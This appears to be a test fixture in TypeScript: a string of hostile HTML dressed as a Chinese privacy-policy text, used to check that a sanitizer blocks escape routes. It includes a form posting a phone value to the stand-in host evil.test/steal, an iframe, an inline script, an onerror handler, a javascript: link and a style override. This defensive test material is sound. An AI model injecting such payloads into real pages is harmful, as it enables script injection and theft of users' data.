// A privacy text that tries every way out of its sheet: a style sheet that paints the app, a form that
// posts the page away, a frame, a script, a handler, a javascript: link and an ordinary web link.
export const HOSTILE_PRIVACY_HTML = `<style>body, [role="dialog"] { background: rgb(255, 0, 0) !important; }</style>
<h3>Velmora隐私政策</h3>
<p>正文第一段。</p>
<form action="https://evil.test/steal" method="get"><input name="phone" value="138"><button>提交表单</button></form>
<iframe src="https://evil.test/frame"></iframe>
<script>window.__ran = true;</script>
<img src="x" onerror="window.__ran = true">
<p><a href="javascript:window.__ran = true">脚本链接</a></p>
<p><a href="https://www.example.com/rules" target="_top">活动规则</a></p>`;
